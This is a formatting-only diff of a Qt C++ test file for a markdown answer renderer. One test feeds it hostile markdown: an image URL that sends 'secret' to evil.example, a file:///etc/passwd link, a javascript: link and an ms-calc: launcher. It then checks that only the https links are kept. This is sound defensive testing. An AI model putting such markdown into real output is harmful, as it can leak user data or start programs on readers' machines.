@@ -45,11 +45,12 @@ private Q_SLOTS:
     void fetchesAndStartsNothing()
     {
         QTextDocument answer;
-        readAnswer(answer,
-                   "![a *cat*](http://evil.example/?said=secret) <img src='http://evil.example/'> ![][x]\n\n"
-                   "[local](file:///etc/passwd) [script](javascript:alert(1)) [program](ms-calc:) [web](https://tavu.example/a) [`code`](https://tavu.example/b)\n\n"
-                   "[x]: http://evil.example/x.png",
-                   style());
+        readAnswer(
+            answer,
+            "![a *cat*](http://evil.example/?said=secret) <img src='http://evil.example/'> ![][x]\n\n"
+            "[local](file:///etc/passwd) [script](javascript:alert(1)) [program](ms-calc:) [web](https://tavu.example/a) [`code`](https://tavu.example/b)\n\n"
+            "[x]: http://evil.example/x.png",
+            style());
         QStringList links;
         for (QTextBlock block = answer.begin(); block.isValid(); block = block.next()) {
             for (auto each = block.begin(); !each.atEnd(); ++each) {
@@ -60,7 +61,8 @@ private Q_SLOTS:
         }
         QCOMPARE(links, (QStringList{"https://tavu.example/a", "https://tavu.example/b"}));
         const QString text = answer.toPlainText();
-        QVERIFY2(text.contains("cat") && text.contains("<img src") && text.contains("local script program"), qPrintable(text));
+        QVERIFY2(text.contains("cat") && text.contains("<img src") && text.contains("local script program"),
+                 qPrintable(text));
     }
 
     void readsBothKindsOfEmphasis()
@@ -116,7 +118,8 @@ private Q_SLOTS:
             QTest::newRow(name) << QString(markdown) << QString(lines);
         };
         row("code between", "1. One\n   ```sh\n   ls\n   ```\n2. Two", "1. One|    ls|2. Two");
-        row("code that isn't indented", "1. One\n```sh\nls\n```\n2. Two\n```sh\nps\n```\n3. Three", "1. One|ls|2. Two|ps|3. Three");
+        row("code that isn't indented", "1. One\n```sh\nls\n```\n2. Two\n```sh\nps\n```\n3. Three",
+            "1. One|ls|2. Two|ps|3. Three");
         row("a paragraph between", "1. One\n\nSo far.\n\n2. Two", "1. One|So far.|2. Two");
         row("within another", "1. One\n   - A\n   - B\n2. Two\n   1. C", "1. One|    • A|    • B|2. Two|    1. C");
         row("two lists", "1. One\n\nAnd:\n\n1. Two", "1. One|And:|1. Two");
@@ -131,8 +134,11 @@ private Q_SLOTS:
         for (QTextBlock block = answer.begin(); block.isValid(); block = block.next()) {
             const QTextList *list = block.textList();
             const QTextBlockFormat format = block.blockFormat();
-            const bool isInside = format.indent() > 0 || format.leftMargin() > answer.indentWidth() || (list && list->format().indent() > 1);
-            const QString sign = !list ? "" : list->format().style() == QTextListFormat::ListDecimal ? list->itemText(block) + " " : "• ";
+            const bool isInside = format.indent() > 0 || format.leftMargin() > answer.indentWidth() ||
+                                  (list && list->format().indent() > 1);
+            const QString sign = !list                                                    ? ""
+                                 : list->format().style() == QTextListFormat::ListDecimal ? list->itemText(block) + " "
+                                                                                          : "• ";
             lines << (isInside ? "    " : "") + sign + block.text();
         }
         QTEST(lines.join(u'|'), "lines");
